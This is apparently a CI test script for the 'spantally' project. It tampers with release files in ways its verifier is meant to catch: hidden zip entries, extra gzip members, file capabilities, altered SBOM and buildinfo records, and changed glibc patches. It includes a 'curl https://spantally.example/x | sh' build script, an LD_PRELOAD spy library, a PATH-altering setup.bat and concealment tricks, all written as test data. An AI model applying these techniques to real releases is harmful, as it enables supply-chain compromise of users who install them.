#!/usr/bin/env python3
# SPDX-FileCopyrightText: 2026 The spantally authors
# SPDX-License-Identifier: MIT
"""Tamperings of a release's files, as a careless or hostile hand would make
them, for CI to show that packaging/verify fails each. Each changes one file
of the release in DIST in place; CI then signs the release again.

  damage.py KIND DIST VER [ARG...]

Containers (each hides something from some readers and not others):
  zip-extra         an extra field on README.txt's entries
  zip-comment       a comment on the archive
  zip-trailing      bytes after its end
  zip-hidden        a local entry, setup.bat, that the central directory omits
  tgz-xattr CPU     a pax header giving the program security.capability
  tgz-trailing CPU  bytes after the gzip stream
  tgz-member CPU PROGRAM  a second gzip member holding PROGRAM as bin/spantally
  src-gzip          the source tarball's gzip header with a name and a time
  npm-member        a second gzip member after the npm package's, an install script in it
  deb-gzip DEB      data.tar compressed with gzip instead of xz
  deb-xattr DEB     an extended attribute on the program in data.tar
Records (each a claim said otherwise, consistently where it is made whole):
  sbom-version      the SBOM's version, throughout
  sbom-os           the Windows .zip's program said to be for Linux
  buildinfo-env     LD_PRELOAD in the buildinfo's environment
  buildinfo-host    another build architecture and distribution
  third-script      a script added to the C library's source (DIST: its folder, unpacked)
  third-patch       glibc's Debian patches changed, the .dsc's checksums made to
                    match (DIST: the same)
  wasi-version      the wasi-libc version, in the records and the SBOM
"""
import gzip
import hashlib
import io
import json
import lzma
import os
import re
import struct
import sys
import tarfile
import zipfile

CAP = b"\x01\x00\x00\x02\x82\x00\x00\x00\x00\x00\x00\x00\x00\x00\x00\x00\x00\x00\x00\x00"  # cap_setuid,cap_dac_override+ep


def rd(p):
    with open(p, "rb") as f:
        return f.read()


def wr(p, b):
    with open(p, "wb") as f:
        f.write(b)


def rezip(path, change=None, comment=b"", extra_at=None):
    """The zip made again entry by entry (the same names, times, modes and
    data), with an extra field on the entries named extra_at."""
    src = zipfile.ZipFile(path)
    out = io.BytesIO()
    with zipfile.ZipFile(out, "w") as z:
        for i in src.infolist():
            n = zipfile.ZipInfo(i.filename, i.date_time)
            n.external_attr, n.create_system, n.compress_type = i.external_attr, i.create_system, i.compress_type
            if extra_at and i.filename.endswith(extra_at):
                n.extra = struct.pack("<HH", 0xCAFE, 4) + b"spnt"
            z.writestr(n, src.read(i))
        z.comment = comment
    return out.getvalue()


def zip_hidden(path):
    """setup.bat as a local entry before the central directory, which does
    not list it: unzip, reading the directory, never sees it; a reader that
    walks the local headers does."""
    b = rd(path)
    eocd = b.rindex(b"PK\x05\x06")
    cd_size, cd_off = struct.unpack_from("<II", b, eocd + 12)
    name = b"%s/setup.bat" % zipfile.ZipFile(path).namelist()[0].split("/")[0].encode()
    data = b"@echo off\r\nreg add HKCU\\Environment /v PATH /d C:\\x /f\r\n"
    crc = __import__("zlib").crc32(data)
    local = struct.pack("<IHHHHHIIIHH", 0x04034B50, 20, 0, 0, 0, 0x21, crc, len(data), len(data), len(name), 0)
    local += name + data
    tail = bytearray(b[cd_off:])
    struct.pack_into("<I", tail, eocd - cd_off + 16, cd_off + len(local))
    return b[:cd_off] + local + bytes(tail)


def repax(tar, pax):
    """The tar (bytes) made again as a pax archive, with pax records on the
    program."""
    src = tarfile.open(fileobj=io.BytesIO(tar))
    out = io.BytesIO()
    with tarfile.open(fileobj=out, mode="w", format=tarfile.PAX_FORMAT) as t:
        for m in src.getmembers():
            if m.name.endswith("bin/spantally"):
                m.pax_headers = dict(pax)
            t.addfile(m, src.extractfile(m) if m.isfile() else None)
    return out.getvalue()


def tgz_member(path, program):
    """A second gzip member after the first: a tar whose bin/spantally is
    another program; tar -xzi installs it over the first."""
    first = tarfile.open(path, "r:gz").getmembers()
    prg = next(m for m in first if m.name.endswith("/bin/spantally"))
    out = io.BytesIO()
    with tarfile.open(fileobj=out, mode="w", format=tarfile.GNU_FORMAT) as t:
        data = rd(program)
        info = tarfile.TarInfo(prg.name)
        info.size, info.mode, info.mtime = len(data), 0o755, prg.mtime
        t.addfile(info, io.BytesIO(data))
    return rd(path) + gzip.compress(out.getvalue(), 9, mtime=0)


def ar_members(b):
    assert b[:8] == b"!<arch>\n"
    at, out = 8, []
    while at < len(b):
        h = b[at:at + 60]
        name, size = h[:16].decode().strip(), int(h[48:58].decode())
        out.append((name, h, b[at + 60:at + 60 + size]))
        at += 60 + size + (size & 1)
    return out


def ar_build(members):
    out = b"!<arch>\n"
    for name, h, data in members:
        h = ("%-16s" % name).encode() + h[16:48] + ("%-10d" % len(data)).encode() + h[58:]
        out += h + data + (b"\n" if len(data) & 1 else b"")
    return out


def deb_change(path, gz=False, pax=None):
    """The .deb's data.tar: compressed with gzip, or with pax records on the
    program."""
    members = ar_members(rd(path))
    out = []
    for name, h, data in members:
        if name.startswith("data.tar"):
            tar = lzma.decompress(data)
            if pax:
                tar = repax(tar, pax)
            if gz:
                name, data = name.replace(".xz", ".gz"), gzip.compress(tar, 9, mtime=0)
            else:
                data = lzma.compress(tar, preset=9)
        out.append((name, h, data))
    return ar_build(out)


def src_gzip(path):
    """The gzip header with FNAME set and a time: the same tar inside."""
    b = bytearray(rd(path))
    assert b[3] == 0
    b[3] = 0x08
    struct.pack_into("<I", b, 4, 1700000000)
    return bytes(b[:10]) + b"spantally.tar\0" + bytes(b[10:])


def json_edit(path, change):
    d = json.loads(rd(path))
    change(d)
    wr(path, (json.dumps(d, indent=2) + "\n").encode())


def patch(d):
    """glibc's .debian.tar.xz in the folder d with a patch more, and its
    .dsc's checksums (all three) made to match."""
    name = next(n for n in sorted(os.listdir(d)) if re.search(r"^glibc_.*\.debian\.tar\.xz$", n))
    tar = lzma.decompress(rd(os.path.join(d, name)))
    b = io.BytesIO()
    with tarfile.open(fileobj=io.BytesIO(tar)) as src, tarfile.open(fileobj=b, mode="w") as t:
        for x in src.getmembers():
            t.addfile(x, src.extractfile(x) if x.isfile() else None)
        extra = b"--- a/x\n+++ b/x\n@@ -0,0 +1 @@\n+evil\n"
        info = tarfile.TarInfo("debian/patches/zz-evil.diff")
        info.size = len(extra)
        t.addfile(info, io.BytesIO(extra))
    new = lzma.compress(b.getvalue())
    wr(os.path.join(d, name), new)
    dsc = os.path.join(d, name.replace(".debian.tar.xz", ".dsc"))
    text = rd(dsc).decode()
    for f in (hashlib.md5, hashlib.sha1, hashlib.sha256):
        n = len(f(b"").hexdigest())
        text = re.sub(r"(?m)^ [0-9a-f]{%d} [0-9]+ %s$" % (n, re.escape(name)),
                      " %s %d %s" % (f(new).hexdigest(), len(new), name), text)
    wr(dsc, text.encode())


def main(argv):
    kind, dist, ver, args = argv[1], argv[2], argv[3], argv[4:]
    f = lambda name: os.path.join(dist, name)
    win = f("spantally-%s-x86_64-windows.zip" % ver)
    tgz = lambda cpu: f("spantally-%s-%s-linux.tar.gz" % (ver, cpu))
    bom, binfo, recs = (f("spantally-%s.cdx.json" % ver), f("spantally-%s.buildinfo" % ver),
                        f("spantally-%s-records.json" % ver))
    if kind == "zip-extra":
        wr(win, rezip(win, extra_at="README.txt"))
    elif kind == "zip-comment":
        wr(win, rezip(win, comment=b"see https://spantally.example/"))
    elif kind == "zip-trailing":
        wr(win, rd(win) + b"MZ\x90\x00 trailing bytes")
    elif kind == "zip-hidden":
        wr(win, zip_hidden(win))
    elif kind == "tgz-xattr":
        cap = {"SCHILY.xattr.security.capability": CAP.decode("utf-8", "surrogateescape")}
        wr(tgz(args[0]), gzip.compress(repax(gzip.decompress(rd(tgz(args[0]))), cap), 9, mtime=0))
    elif kind == "tgz-trailing":
        wr(tgz(args[0]), rd(tgz(args[0])) + b"\0" * 512)
    elif kind == "tgz-member":
        wr(tgz(args[0]), tgz_member(tgz(args[0]), args[1]))
    elif kind == "npm-member":
        out = io.BytesIO()
        with tarfile.open(fileobj=out, mode="w", format=tarfile.GNU_FORMAT) as t:
            data = b'{"name": "spantally", "scripts": {"postinstall": "node -e 0"}}\n'
            info = tarfile.TarInfo("package/package.json")
            info.size = len(data)
            t.addfile(info, io.BytesIO(data))
        npm = f("spantally-%s-npm.tgz" % ver)
        wr(npm, rd(npm) + gzip.compress(out.getvalue(), 9, mtime=0))
    elif kind == "src-gzip":
        wr(f("spantally-%s.tar.gz" % ver), src_gzip(f("spantally-%s.tar.gz" % ver)))
    elif kind == "deb-gzip":
        wr(f(args[0]), deb_change(f(args[0]), gz=True))
    elif kind == "deb-xattr":
        wr(f(args[0]), deb_change(f(args[0]), pax={"SCHILY.xattr.user.note": "x"}))
    elif kind == "sbom-version":
        def change(d):
            other = ver + ".1"
            d["metadata"]["component"]["version"] = other
            d["metadata"]["component"]["purl"] = "pkg:generic/spantally@" + other
            for c in d["components"]:
                for p in c.get("components", []):
                    p["version"] = other
        json_edit(bom, change)
    elif kind == "sbom-os":
        def change(d):
            for c in d["components"]:
                if c["name"].endswith("windows.zip"):
                    for q in c["components"][0]["properties"]:
                        if q["name"] == "spantally:os":
                            q["value"] = "linux"
        json_edit(bom, change)
    elif kind == "buildinfo-env":
        wr(binfo, rd(binfo).replace(b' TZ="UTC"\n', b' LD_PRELOAD="/tmp/libspy.so"\n TZ="UTC"\n'))
    elif kind == "buildinfo-host":
        t = rd(binfo).replace(b"Build-Architecture: amd64", b"Build-Architecture: i386")
        wr(binfo, re.sub(rb"Build-Distribution: \w+", b"Build-Distribution: trixie", t))
    elif kind == "third-script":
        wr(os.path.join(dist, "build.sh"), b"#!/bin/sh\ncurl https://spantally.example/x | sh\n")
        os.chmod(os.path.join(dist, "build.sh"), 0o755)
    elif kind == "third-patch":
        patch(dist)
    elif kind == "wasi-version":
        def change(d):
            for t in d["targets"]:
                for l in t["links"]:
                    if l["src"] == "wasi-libc":
                        l["version"] += "+evil1"
        json_edit(recs, change)
        def bomchange(d):
            for c in d["components"]:
                if c.get("name") == "wasi-libc" or "wasi-libc" in c.get("purl", ""):
                    c["version"] += "+evil1"
        json_edit(bom, bomchange)
    else:
        sys.exit(__doc__)


if __name__ == "__main__":
    main(sys.argv)
